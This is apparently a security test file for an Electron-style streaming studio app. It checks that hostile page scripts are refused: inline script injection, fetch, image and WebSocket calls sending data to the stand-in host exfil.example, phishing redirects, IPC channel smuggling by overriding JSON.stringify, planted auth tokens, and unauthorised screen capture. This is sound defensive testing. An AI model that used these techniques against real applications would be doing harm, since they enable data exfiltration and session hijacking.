// What a hostile script in a studio window can try, run against the real host and bundle in the
// Chromium shell: each attempt is refused and leaves the studio as it was.
import { existsSync, mkdtempSync, readFileSync, rmSync } from 'node:fs'
import os from 'node:os'
import path from 'node:path'
import type { Page } from 'playwright-core'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { REAL_HOST, REPO_ROOT, startHost, type HostRun } from '../support/harness.ts'

type Channel = {
  invoke(channel: string, ...args: unknown[]): Promise<unknown>
  send(channel: string, ...args: unknown[]): void
  on(channel: string, listener: (event: unknown, ...args: unknown[]) => void): void
}
type Probe = { hostChannel: Channel; __mark?: number; __changes?: unknown[][]; __keys?: unknown[][]; __drops?: boolean[] }

let run: HostRun
let main: Page
let cover: Page

// What the studio handed to the system browser.
const openedDir = mkdtempSync(path.join(os.tmpdir(), 'opened-'))
const openedLog = path.join(openedDir, 'opened.txt')
const opened = () => (existsSync(openedLog) ? readFileSync(openedLog, 'utf8').split('\n').filter(Boolean) : [])

beforeAll(async () => {
  run = await startHost({
    script: REAL_HOST,
    env: { QUENDO_PACKAGED: '0', QUENDO_SYSTEM_OPENER: path.join(REPO_ROOT, 'tests/support/fixtures/record-open.sh'), QUENDO_OPENED_LOG: openedLog },
  })
  main = await run.page('main')
  cover = await run.page('cover')
  await main.waitForFunction(() => typeof (window as unknown as Probe).hostChannel === 'object')
})
afterAll(async () => {
  const result = await run?.stop()
  rmSync(openedDir, { recursive: true, force: true })
  expect(result?.leftBehind ?? []).toEqual([])
})

/** Marks the studio page, so a reload or a page swap shows as a missing mark. */
async function mark(page: Page): Promise<number> {
  const value = Math.random()
  await page.evaluate((v) => void ((window as unknown as Probe).__mark = v), value)
  return value
}

async function stillTheStudio(page: Page, markValue: number, url: string): Promise<void> {
  expect(page.url()).toBe(url)
  expect(await page.evaluate(() => (window as unknown as Probe).__mark)).toBe(markValue)
  expect(await page.evaluate(() => (window as unknown as Probe).hostChannel.invoke('window-type'))).toBe('main')
}

describe('the content security policy of the built page', () => {
  it('is in the page the studio shows, with no inline style or script, and the page runs under it', async () => {
    const { policy, styles } = await main.evaluate(() => ({
      policy: document.querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content') ?? '',
      styles: [...document.querySelectorAll('head style')].map((s) => s.textContent ?? ''),
    }))
    const directive = (name: string) => (policy.split('; ').find((d) => d.startsWith(`${name} `)) ?? '').split(' ').slice(1)
    expect(directive('script-src')).toEqual(["'self'"])
    // The font faces come as a sheet of the bundle: nothing inline needs a hash.
    expect(styles).toEqual([])
    expect(directive('style-src')).toEqual(["'self'"])
    // The studio came up under it: no directive refused anything of its own (this runs first).
    expect(run.consoleLines.filter((l) => l.includes('Content Security Policy'))).toEqual([])
  })

  it.each([
    ['an injected inline script', 'script-src-elem', () => {
      const s = document.createElement('script')
      s.textContent = 'window.__injected = true'
      document.body.append(s)
    }],
    ['a connection to a host of no environment', 'connect-src', () => void fetch('https://exfil.example/collect', { method: 'POST', body: 'x' }).catch(() => {})],
    ['a picture from a host of no environment', 'img-src', () => {
      const i = new Image()
      i.src = 'https://exfil.example/pixel.png'
    }],
    ['a socket to a host of no environment', 'connect-src', () => void new WebSocket('wss://exfil.example/s')],
    ['an object element', 'object-src', () => {
      const o = document.createElement('object')
      o.data = '/plugin.swf'
      document.body.append(o)
    }],
  ])('refuses %s', async (_what, directive, act) => {
    await main.evaluate(() => {
      const p = window as unknown as { __violations?: string[] }
      if (!p.__violations) document.addEventListener('securitypolicyviolation', (e) => p.__violations!.push(e.effectiveDirective))
      p.__violations = []
    })
    await main.evaluate(act)
    await expect.poll(() => main.evaluate(() => (window as unknown as { __violations: string[] }).__violations), { timeout: 10000 }).toEqual([directive])
    expect(await main.evaluate(() => (window as unknown as { __injected?: boolean }).__injected)).toBeUndefined()
  })
})

describe('a hostile page in the studio window', () => {
  it.each([
    ['an assignment to location', (to: string) => void (location.href = to)],
    ['a link the script clicks', (to: string) => {
      const a = document.createElement('a')
      a.href = to
      document.body.append(a)
      a.click()
    }],
    ['an open into its own window', (to: string) => void window.open(to, '_self')],
  ])('cannot take the window to another origin with %s, and the studio does not reload over it', async (_how, act) => {
    const url = main.url()
    const m = await mark(main)
    const to = `http://127.0.0.2:9/phish-${Math.random().toString(36).slice(2)}`
    await main.evaluate(act, to)
    // The address goes to the system browser instead, and the window keeps the studio.
    await expect.poll(opened, { timeout: 10000 }).toContain(to)
    expect(run.output.filter((l) => l.includes('navigation to another origin was refused')).length).toBeGreaterThan(0)
    await stillTheStudio(main, m, url)
    expect(run.output.some((l) => l.includes('studio page failed to load'))).toBe(false)
  })

  it('cannot open a window of its own: the address goes to the system browser', async () => {
    const before = run.browser.contexts().flatMap((c) => c.pages()).length
    const to = `http://127.0.0.2:9/popup-${Math.random().toString(36).slice(2)}`
    await main.evaluate((address) => void window.open(address, '_blank'), to)
    await expect.poll(opened, { timeout: 10000 }).toContain(to)
    await expect.poll(() => run.browser.contexts().flatMap((c) => c.pages()).filter((p) => !p.isClosed()).length, { timeout: 10000 }).toBe(before)
  })

  it.each([
    ['a blank frame', 'about:blank'],
    ['a frame showing the studio page itself', 'self'],
  ])('finds no bridge, binding or token in %s', async (_what, src) => {
    const seen = await main.evaluate(async (source) => {
      const frame = document.createElement('iframe')
      const loaded = new Promise((r) => frame.addEventListener('load', r, { once: true }))
      frame.src = source === 'self' ? location.href : source
      document.body.append(frame)
      await loaded
      const inner = frame.contentWindow as unknown as Record<string, unknown>
      const names = Object.getOwnPropertyNames(inner)
      frame.remove()
      return {
        hostChannel: typeof inner.hostChannel,
        storage: typeof inner.hostStorageSnapshot,
        shellNames: names.filter((k) => k.startsWith('__q')),
      }
    }, src)
    expect(seen).toEqual({ hostChannel: 'undefined', storage: 'undefined', shellNames: [] })
    expect(await main.evaluate(() => Object.getOwnPropertyNames(window).filter((k) => k.startsWith('__q')))).toEqual([])
  })

  it('cannot pass a channel off the list by replacing JSON.stringify, and nothing reaches the host', async () => {
    await cover.evaluate(() => {
      const w = window as unknown as Probe & { __got: unknown[] }
      w.__changes = []
      w.__got = []
      w.hostChannel.on('page-storage:changed', (_e, k, v) => w.__changes!.push([k, v]))
      w.hostChannel.on('window-message', (_e, m) => w.__got.push(m))
    })
    const answers = await main.evaluate(async () => {
      const real = JSON.stringify
      // In a bridge that shared the page's world, every message would now be this storage write.
      JSON.stringify = () => real({ k: 'send', ch: 'page-storage:set', a: real(['Travik-evil', 'written']) })
      const out: string[] = []
      try {
        ;(window as unknown as Probe).hostChannel.send('evil-channel', 'x')
      } catch (error) {
        out.push((error as Error).message)
      }
      out.push(await (window as unknown as Probe).hostChannel.invoke('evil-request').then(() => 'answered', (error: Error) => error.message))
      out.push(String(await (window as unknown as Probe).hostChannel.invoke('window-type')))
      JSON.stringify = real
      ;(window as unknown as Probe).hostChannel.send('window-message', { type: 'probe', payload: {}, to: 'broadcast', from: 'main', timestamp: 1 })
      return out
    })
    expect(answers).toEqual(['host channel not allowed: evil-channel', 'host channel not allowed: evil-request', 'main'])
    // The probe comes after the attempts on the same road: once it arrived, nothing else had.
    await expect.poll(() => cover.evaluate(() => (window as unknown as { __got: unknown[] }).__got.length), { timeout: 10000 }).toBe(1)
    expect(await cover.evaluate(() => (window as unknown as Probe).__changes)).toEqual([])
  })

  it('cannot plant a sign-in record from the cover window: the write is refused, logged without its value, and the studio never sees it', async () => {
    const planted = JSON.stringify({ username: '0800000000', token: `planted-${Math.random().toString(36).slice(2)}` })
    type Writer = { hostStorageWrite(k: string, v: string | null): boolean; hostStorageSnapshot: Record<string, string> }
    await main.evaluate(() => {
      const w = window as unknown as Probe
      w.__changes = []
      w.hostChannel.on('page-storage:changed', (_e, k, v) => w.__changes!.push([k, v]))
    })
    const before = await main.evaluate(() => (window as unknown as Writer).hostStorageSnapshot['Travik-authSession'] ?? null)
    const answers = await cover.evaluate((value) => {
      const w = window as unknown as Writer
      return [w.hostStorageWrite('Travik-authSession', value), w.hostStorageWrite('Travik-userInfo', null)]
    }, planted)
    expect(answers).toEqual([false, false])
    await expect.poll(() => run.output.filter((l) => l.includes('page storage write refused: the cover window does not write Travik-')).length, { timeout: 10000 }).toBe(2)
    expect(run.output.some((l) => l.includes('planted-'))).toBe(false)
    // A write the studio owns goes the same road after the refused ones: once it arrived, they would have too.
    const child = await run.page('child')
    expect(await child.evaluate(() => (window as unknown as Writer).hostStorageWrite('Travik-liveStudioSettings', '{"probe":"after"}'))).toBe(true)
    await expect.poll(() => main.evaluate(() => (window as unknown as Probe).__changes), { timeout: 10000 }).toEqual([['Travik-liveStudioSettings', '{"probe":"after"}']])
    expect(await main.evaluate(() => (window as unknown as Writer).hostStorageSnapshot['Travik-authSession'] ?? null)).toBe(before)
  })

  it('cannot capture the screen from a window other than the studio’s, nor from a frame it makes there', async () => {
    // Run with a user gesture, as a click would give it: capture is refused by the window's rights, not for want of one.
    const capture = async (page: Page, inFrame: boolean): Promise<string> => {
      const cdp = await page.context().newCDPSession(page)
      try {
        const expression = `(async () => {
          let media = navigator.mediaDevices
          if (${inFrame}) {
            const f = document.createElement('iframe')
            document.body.append(f)
            media = f.contentWindow.navigator.mediaDevices
          }
          return media.getDisplayMedia({ video: true }).then((s) => { s.getTracks().forEach((t) => t.stop()); return 'captured' }, (e) => e.name + ': ' + e.message)
        })()`
        const r = (await cdp.send('Runtime.evaluate', { expression, awaitPromise: true, userGesture: true, returnByValue: true })) as { result: { value: string } }
        return r.result.value
      } finally {
        await cdp.detach()
      }
    }
    const child = await run.page('child')
    const confirm = await run.page('confirm')
    for (const page of [cover, child, confirm]) {
      for (const inFrame of [false, true]) expect(await capture(page, inFrame)).toMatch(/^NotAllowedError: .*permissions policy/)
    }
    // The studio window keeps it: its scene captures the screen the seller picked.
    expect(await capture(main, false)).toBe('captured')
  })

  it('gets nothing from the child window that only the studio window may ask for', async () => {
    const child = await run.page('child')
    const ask = (page: Page) =>
      page.evaluate(() => (window as unknown as Probe).hostChannel.invoke('push-url:sign', { streamName: '100001_live' }))
    expect(await ask(child)).toEqual({ ok: false, pushSecret: null, pushTime: null, errorCode: 'IPC_FORBIDDEN' })
    // The same request from the studio window passes the sender check (and stops later, signed out).
    expect(await ask(main)).not.toMatchObject({ errorCode: 'IPC_FORBIDDEN' })
  })

  it('keeps a dropped file from replacing the studio page', async () => {
    const url = main.url()
    const m = await mark(main)
    await main.evaluate(() => {
      ;(window as unknown as Probe).__drops = []
      window.addEventListener('drop', (e) => (window as unknown as Probe).__drops!.push(e.defaultPrevented))
    })
    const cdp = await main.context().newCDPSession(main)
    const data = { items: [], files: ['/etc/hostname'], dragOperationsMask: 1 }
    for (const type of ['dragEnter', 'dragOver', 'drop'] as const) await cdp.send('Input.dispatchDragEvent', { type, x: 200, y: 200, data })
    await cdp.detach()
    await expect.poll(() => main.evaluate(() => (window as unknown as Probe).__drops), { timeout: 10000 }).toEqual([true])
    await stillTheStudio(main, m, url)
  })

  it.each([
    ['Control+KeyR', 'r'],
    ['Control+Shift+KeyR', 'R'],
    ['F5', 'F5'],
  ])('lets %s reach the page’s own listeners while the reload stays blocked', async (keys, key) => {
    const url = main.url()
    const m = await mark(main)
    await main.evaluate(() => {
      const p = window as unknown as Probe
      // One listener for all cases, as a page's hotkey handler would be.
      if (!p.__keys) {
        window.addEventListener('keydown', (e) => {
          if (e.key !== 'Control' && e.key !== 'Shift') p.__keys!.push([e.key, e.defaultPrevented])
        })
      }
      p.__keys = []
    })
    await main.keyboard.press(keys)
    await expect.poll(() => main.evaluate(() => (window as unknown as Probe).__keys), { timeout: 10000 }).toEqual([[key, true]])
    await stillTheStudio(main, m, url)
  })

  it.each(['//', '//evil.example/x', '/%zz%E0%A4%A'])('cannot end the host with a malformed address of its page server (%s)', async (target) => {
    const url = main.url()
    const m = await mark(main)
    const status = await main.evaluate((t) => fetch(location.origin + t).then((r) => r.status), target)
    expect(status).toBe(400)
    // The host still answers: its own channel, and a page it serves.
    await stillTheStudio(main, m, url)
    expect(await main.evaluate(() => fetch(location.href).then((r) => r.status))).toBe(200)
  })
})
